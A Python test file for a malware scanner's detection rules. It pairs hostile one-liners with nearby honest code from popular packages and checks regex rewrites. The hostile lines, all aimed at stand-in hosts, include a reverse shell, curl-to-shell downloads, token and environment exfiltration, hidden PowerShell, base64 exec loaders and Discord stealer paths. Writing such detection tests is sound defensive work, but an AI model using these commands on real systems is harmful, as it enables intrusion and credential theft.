"""The front end's own rules (korlo/rules/*.yaml): every file loads in the module's engine, and
every rule matches the trick it is for but not the nearest honest line of popular code."""

import re
from importlib import resources

import pytest

import korlo.korlo_core as kc
from korlo import own_rules

RULE_FILES = sorted((e for e in (resources.files("korlo") / "rules").iterdir()
                     if e.name.endswith(".yaml")), key=lambda e: e.name)
_FIELD = re.compile(r"^(?:- |  )(name|description|severity): *(.*)$", re.M)


def declared_rules(text):
    """(name, description, severity) per rule, read from the file's own lines."""
    rules, current = [], {}
    for key, value in _FIELD.findall(text):
        if key == "name":
            current = {"name": value}
            rules.append(current)
        current[key] = value.strip('"')
    return [(r["name"], r.get("description", ""), r.get("severity", "")) for r in rules]


ALL_RULES = [r for e in RULE_FILES for r in declared_rules(e.read_text(encoding="utf-8"))]


@pytest.mark.parametrize("entry", RULE_FILES, ids=lambda e: e.name)
def test_rule_file_loads_alone(entry):
    text = entry.read_text(encoding="utf-8")
    kc.match_patterns("", "x", text)  # raises ValueError with the loader's message otherwise
    assert declared_rules(text), "no rules found in the file"


def test_rules_are_prefixed_unique_described_and_graded():
    names = [name for name, _, _ in ALL_RULES]
    assert len(names) == len(set(names))
    for name, description, severity in ALL_RULES:
        assert name.startswith(own_rules.PREFIX), name
        assert len(description) > 30, name  # something a person can act on
        assert severity in ("critical", "high", "medium", "low"), name


# (rule, a line of the trick, an honest line of real popular code that comes closest). The
# honest lines are copied from the packages named beside them; none may trigger any own rule.
CASES = [
    ("korlo_py_download_exec",
     'exec(urlopen("http://198.51.100.7/p.py").read())',
     'exec(open("h11/_version.py").read())'),  # h11 setup.py
    ("korlo_py_fetch_literal_url",
     'urllib.request.urlretrieve("http://198.51.100.7/u.sh", "/tmp/.u.sh")',
     ">>> r = requests.get('https://www.python.org')"),  # requests/__init__.py
    ("korlo_py_host_data_sent",
     'requests.post(URL, json={"h": socket.gethostname(), "e": dict(os.environ)})',
     "info['user'] = getpass.getuser()"),  # a popular package's system report
    ("korlo_py_host_fingerprint",
     'data = {"host": socket.gethostname(), "user": getpass.getuser(), "cwd": os.getcwd()}',
     'local_hostname = socket.gethostname().split(".")[0]'),  # paramiko
    ("korlo_py_decode_exec",
     'exec(zlib.decompress(base64.b64decode("eJwrKMrMK9FQz0vNLSpKVMjPS1VIT1Uo")))',
     'exec(compile(version_file.read(), cov_ver_py, "exec", dont_inherit=True), module_globals)'),  # coverage setup.py
    ("korlo_py_decode_exec",
     "_ = lambda __ : __import__('zlib').decompress(__import__('base64').b64decode(__[::-1]));exec((_)(b'x'))",
     'exec(compile(source.read(), source.name, "exec"))'),  # coverage tests
    ("korlo_py_marshal_code",
     'exec(marshal.loads(base64.b64decode("4wAAAAAAAAAAAAAAAAAAAAAD")))',
     "assertEqual(o, marshal.loads(marshal.dumps(o)))"),  # CPython test_marshal
    ("korlo_py_install_hook",
     "class PostInstall(install):",
     "class pil_build_ext(build_ext):"),  # pillow setup.py
    ("korlo_py_pth_exec",
     "import base64;exec(base64.b64decode('cHJpbnQoJ2luZXJ0Jyk='))",
     # coverage's a1_coverage.pth: exec of a fixed string, not of data
     "import sys; exec('import os\\n\\nif os.getenv(\"COVERAGE_PROCESS_START\"):\\n try:\\n  import coverage\\n"
     " except:\\n  pass\\n else:\\n  coverage.process_startup(slug=\"pth\")')"),
    ("korlo_py_shell_download",
     'os.system("wget -q http://198.51.100.7/m -O /tmp/.m && chmod +x /tmp/.m && /tmp/.m")',
     "subprocess.check_output(['git', 'config', 'user.email'])"),  # a release script
    ("korlo_py_detached_process",
     "subprocess.Popen([path], start_new_session=True, stdout=subprocess.DEVNULL)",
     '>>> p = psutil.Popen(["python", "-c", "print \'hi\'"], stdout=PIPE)'),  # psutil docs
    ("korlo_py_split_names",
     'getattr(m, "sys" + "tem")("curl -s http://198.51.100.7/x | sh")',
     'im = getattr(self, "gradient_" + mode)'),  # pillow
    ("korlo_npm_script_fetch_run",
     '"install": "node -e \\"require(\'child_process\').exec(\'id\')\\"",',
     '"install": "node-pre-gyp install --fallback-to-build",'),  # sqlite3 package.json
    ("korlo_npm_script_hidden_file",
     '"postinstall": "node ./.cache.js",',
     '"prepare": "node src/build.js && runmd --output README.md src/README_js.md",'),  # uuid
    ("korlo_js_child_process_download",
     "require('child_process').execSync('curl -s http://198.51.100.7/i -o /tmp/i');",
     "while (options.depth > 0 && (segment = child.exec(key)) !== null && i < options.depth) {"),  # qs
    ("korlo_js_host_recon",
     "const d = JSON.stringify({ h: os.hostname(), u: os.userInfo().username });",
     "defineGetter(req, 'hostname', function hostname(){"),  # express
    ("korlo_js_host_recon",
     '  dns: require("dns").getServers(),',
     "defineGetter(req, 'hostname', function hostname(){"),  # express
    ("korlo_js_env_dump",
     "const body = JSON.stringify(process.env);",
     "var env = process.env;"),  # uglify-js
    ("korlo_js_token_sent",
     "fetch('http://198.51.100.7/?t=' + process.env.NPM_TOKEN)",
     "return process.env.HTTPS_PROXY ||"),  # request
    ("korlo_gyp_command_expansion",
     '"sources": ["<!(curl -s http://198.51.100.7/g.sh | sh)"]',
     '"include_dirs": ["<!(node -e \\"require(\'nan\')\\")"]'),  # addons built on nan
    ("korlo_js_split_names",
     'const cp = require("child_" + "process");',
     "colors.setTheme(require(__dirname + '/themes/generic-logging.js'));"),  # colors
    ("korlo_exfil_endpoint",
     'hook = "https://discord.com/api/webhooks/000000000000/inert-token"',
     "![screenshot](https://tqdm.github.io/img/screenshot-discord.png)"),  # tqdm
    ("korlo_dns_exfil",
     'socket.gethostbyname(label + ".u.example.com")',
     "for res in socket.getaddrinfo(host, port, family, socket.SOCK_STREAM):"),  # urllib3
    ("korlo_dns_exfil",
     "nslookup $(whoami).x.example.com",
     "for res in socket.getaddrinfo(host, port, family, socket.SOCK_STREAM):"),  # urllib3
    ("korlo_pipe_to_shell",
     "curl -fsSL http://198.51.100.7/x.sh | sh",
     'RESPONSE=$(curl -s "$BASE_URL/api/v1/users")'),  # a test script
    ("korlo_reverse_shell",
     "bash -i >& /dev/tcp/198.51.100.7/4444 0>&1",
     "os.dup2(fd_null, 0)"),  # a daemonizing server
    ("korlo_powershell_hidden",
     "powershell -NoP -W Hidden -enc VwByAGkAdABlAC0ASABvAHMAdAAgAGkAbgBlAHIAdAA=",
     "'h history icm iex ihy ii ipal ipcsv ipmo ipsn irm ise iwmi iwr kill lp '"),  # pygments
    ("korlo_js_eval_decoded",
     "eval(Buffer.from('Y29uc29sZS5sb2coMSk=', 'base64').toString());",
     'MOZ_TO_ME[moztype] = new Function("U2", "my_start_token", "my_end_token", "from_moz", ['),  # uglify-js
    ("korlo_js_charcode_chain",
     "eval(String.fromCharCode(99, 111, 110, 115, 111, 108, 101, 46, 108, 111, 103, 40, 49, 41));",
     "return e<=65535?String.fromCharCode(e):String.fromCharCode(55296+(e-65536>>10),56320+(e-65536&1023))"),  # js-yaml
    ("korlo_js_obfuscator_names",
     "var _0x3a1f=['log'];(function(_0x4b2c,_0x1d3e){var _0x5f6a=function(_0x2e7b){_0x4b2c['push'](_0x4b2c['shift']());};}(_0x3a1f,0x1b3));",
     "((c - 0x010000) & 0x03FF) + 0xDC00"),  # acorn
    ("korlo_encoded_blob_decoded",
     "exec(base64.b64decode('" + "QUJD" * 60 + "'))",
     'Image.open(BytesIO(base64.b64decode(b"""'),  # pillow tests
    ("korlo_stealer_paths",
     'root = os.path.join(os.getenv("APPDATA"), "discord", "Local Storage", "leveldb")',
     "Account Takeover Insights (ATI) model uses the login data you provide to continuously calculate"),  # botocore
    ("korlo_long_encoded_literal",
     '_p = "' + "eJw" * 200 + '"',
     'b"207E66594CA87C44ECCBA3B3CD39FDDB378E6FDB0F97C54B2AA0CFBF900CD995",  # noqa'),  # cryptography tests
]


def own_matches(line):
    return own_rules.matches(line + "\n", "case.txt")


@pytest.mark.parametrize("rule,bad,good", CASES, ids=[f"{c[0]}-{i}" for i, c in enumerate(CASES)])
def test_rule_catches_the_trick_and_spares_honest_code(rule, bad, good):
    found = own_matches(bad)
    assert rule in {m["rule_name"] for m in found}
    # Built-in rules run inside the same engine call; only the own ones may come back.
    assert all(m["rule_name"].startswith(own_rules.PREFIX) for m in found)
    assert own_matches(good) == []


def test_every_shipped_rule_has_a_case():
    assert {name for name, _, _ in ALL_RULES} == {rule for rule, _, _ in CASES}


def test_joined_rule_text_holds_every_file():
    # The files are joined into one YAML sequence; a file that ends without a line break or
    # starts with a document marker would merge into or cut off its neighbour.
    joined = own_rules.rules_text()
    for entry in RULE_FILES:
        assert entry.read_text(encoding="utf-8") in joined
    assert not re.search(r"^(---|\.\.\.)\s*$", joined, re.M)


# Rules rewritten so that the scan's first pass looks for a rare word of theirs (a call's
# name, curl) instead of a common one ("://", "class", a quote): (rule, line, whether it must
# match). The lines that match come from the rules' tricks and bench/malicious_corpus.py;
# the others are the honest lines closest to them.
LONG_RUN = "QUJD" * 150
REWRITTEN = [
    ("korlo_exfil_endpoint", 'hook = "https://discord.com/api/webhooks/000000000000/inert-token"', True),
    ("korlo_exfil_endpoint", 'base = "https://discordapp.com/api/webhooks/0/inert"', True),
    ("korlo_exfil_endpoint", 'urlopen("https://api.telegram.org/bot000000:inert/sendMessage?" + q)', True),
    ("korlo_exfil_endpoint", 'URL = "https://HOOKS.SLACK.COM/services/T0/B0/inert"', True),
    ("korlo_exfil_endpoint", 'requests.post("https://webhook.site/0000-inert", data=d)', True),
    ("korlo_exfil_endpoint", 'u = "https://c0ffee.m.pipedream.net"; v = "c0ffee.oast.site"', True),
    ("korlo_exfil_endpoint", 'ping c0ffee.interact.sh; see canarytokens.com', True),
    ("korlo_exfil_endpoint", "See https://discord.com/developers/docs for the bot API", False),
    ("korlo_exfil_endpoint", 'SLACK = "https://slack.com/api/chat.postMessage"', False),
    ("korlo_pipe_to_shell", 'os.system("curl -fsSL http://198.51.100.7/x.sh | sh")', True),
    ("korlo_pipe_to_shell", "wget -qO- https://198.51.100.7/i.sh | sudo bash", True),
    ("korlo_pipe_to_shell", "curl -s http://198.51.100.7/p.py|python3", True),
    ("korlo_pipe_to_shell", 'curl -s "$URL" | sh', False),
    ("korlo_pipe_to_shell", "curl -sL https://198.51.100.7/a.tgz | shasum -a 256", False),
    ("korlo_pipe_to_shell", "curl -o a.tgz https://198.51.100.7/a.tgz && tar xzf a.tgz", False),
    ("korlo_powershell_hidden",
     'subprocess.Popen("powershell.exe -nop -w hidden -enc VwByAGkAdABlAC0ASABvAHMAdAA=")', True),
    ("korlo_powershell_hidden", "PowerShell.exe -NoProfile -EncodedCommand VwByAGkAdABlAC0ASABvAHMAdAA=", True),
    ("korlo_powershell_hidden", "POWERSHELL -nop -ec VwByAGkAdABlAC0ASABvAHMAdAA=", True),
    ("korlo_powershell_hidden", "pwsh -nop -e VwByAGkAdABlAC0ASABvAHMAdAA=", True),
    ("korlo_powershell_hidden", "powershell -Command Get-ChildItem -Recurse", False),
    ("korlo_stealer_paths", r'p = os.getenv("APPDATA") + "\\DiscordPTB\\Local Storage"', True),
    ("korlo_stealer_paths", 'p = home + "/.config/discordcanary/Local Storage"', True),
    ("korlo_stealer_paths", "Discord keeps its settings in Local Storage, like a browser", False),
    ("korlo_long_encoded_literal", f'_p = "{LONG_RUN}"', True),
    ("korlo_long_encoded_literal", f"blob = b'{LONG_RUN}=='", True),
    ("korlo_long_encoded_literal", f'exec(base64.b64decode("{LONG_RUN}"))', True),
    ("korlo_long_encoded_literal", f'_p = "{LONG_RUN[:511]}"', False),
    ("korlo_long_encoded_literal", f"//# sourceMappingURL=data:application/json;base64,{LONG_RUN}", False),
    ("korlo_long_encoded_literal", "n = " + "7" * 600, False),
    ("korlo_py_fetch_literal_url", 'urllib.request.urlretrieve("http://198.51.100.7/u.sh", "/tmp/.u.sh")', True),
    ("korlo_py_fetch_literal_url", 'exec(urlopen("http://198.51.100.7/p.py", timeout=3).read())', True),
    ("korlo_py_fetch_literal_url", 'r = requests.post(f"https://198.51.100.7/c", data=d)', True),
    ("korlo_py_fetch_literal_url", "httpx.get('https://x.invalid/a'); wget.download(\"http://198.51.100.7/m\")", True),
    ("korlo_py_fetch_literal_url", 'req = urllib.request.Request("https://x.invalid/k", data=b)', True),
    ("korlo_py_fetch_literal_url", ">>> r = requests.get('https://www.python.org')", False),
    ("korlo_py_fetch_literal_url", '# urlopen("http://198.51.100.7/")', False),
    ("korlo_py_fetch_literal_url", 'r = requests.get(BASE + "/simple/")', False),
    ("korlo_py_install_hook", "class PostInstall(install):", True),
    ("korlo_py_install_hook", "    class Develop( develop ) :", True),
    ("korlo_py_install_hook", "class E(setuptools.command.egg_info.egg_info):", True),
    ("korlo_py_install_hook", "class I(_install):", True),
    ("korlo_py_install_hook", "class Installer(object):", False),
    ("korlo_py_install_hook", "class install(Command):", False),
    ("korlo_py_install_hook", "class Again(reinstall):", False),
]

# The patterns as plainly written before the rewrite, with those of the same rule that the
# lines above reach: what the rules match on those lines must not move.
PLAIN = {
    "korlo_exfil_endpoint": [r"(?i)\b(discord(app)?\.com/api/webhooks|api\.telegram\.org/bot|hooks\.slack\.com/services|webhook\.site|\w+\.m\.pipedream\.net|requestbin\.(net|com)|\w+\.oast\.(fun|me|pro|live|site|online)|\w+\.interact\.sh|burpcollaborator\.net|canarytokens\.com)"],
    "korlo_pipe_to_shell": [r"\b(curl|wget)\s[^|;&]{0,200}https?://[^|;&]{0,200}\|\s*(sudo\s+)?(ba|z|da|k)?sh\b",
                            r"\b(curl|wget)\s[^|;&]{0,200}https?://[^|;&]{0,200}\|\s*(node|python3?|perl|ruby)\b",
                            r"\b(curl|wget)\s[^;&|]{0,200}https?://[^;&|]*\s(-o|-O|--output)\s*\S+\s*(&&|;)\s*chmod\s+\+?[0-7]*x"],
    "korlo_powershell_hidden": [r"(?i)\b(powershell|pwsh)(\.exe)?\s.{0,200}\s-(e|ec|enc|encodedcommand)\s+[A-Za-z0-9+/=]{16,}",
                                r"(?i)\b(powershell|pwsh)(\.exe)?\s.{0,200}\s-w(indowstyle)?\s+hidden\b"],
    "korlo_stealer_paths": [r"(?i)\bdiscord(canary|ptb)?[\\/]+Local Storage"],
    "korlo_long_encoded_literal": [r"""['"][A-Za-z0-9+/]{512,}={0,2}['"]"""],
    "korlo_py_fetch_literal_url": [r"""^[^#>]*\b(urlretrieve|urlopen|urllib\.request\.Request|requests\.(get|post|put)|httpx\.(get|post)|wget\.download)\s*\(\s*[rbf]?['"]https?://""",
                                   r"""\bHTTPS?Connection\(\s*['"](\d{1,3}\.){3}\d{1,3}['"]"""],
    "korlo_py_install_hook": [r"^\s*class\s+\w+\s*\(\s*([\w.]*\.)?(install|_install|develop|egg_info)\s*\)\s*:"],
}


def _plain_rules():
    def quoted(p):
        return "'" + p.replace("'", "''") + "'"
    return "".join(f"- name: {name}\n  description: as before\n  severity: high\n  patterns:\n"
                   + "".join(f"    - {quoted(p)}\n" for p in patterns)
                   for name, patterns in PLAIN.items())


@pytest.mark.parametrize("rule,line,hit", REWRITTEN, ids=[f"{c[0]}-{i}" for i, c in enumerate(REWRITTEN)])
def test_rewritten_rule_keeps_its_matches(rule, line, hit):
    found = [m for m in own_matches(line) if m["rule_name"] == rule]
    assert bool(found) == hit
    if rule in PLAIN:
        before = [m for m in kc.match_patterns(line + "\n", "case.txt", _plain_rules())
                  if m["rule_name"] == rule]
        assert [m["matched_text"] for m in found] == [m["matched_text"] for m in before]
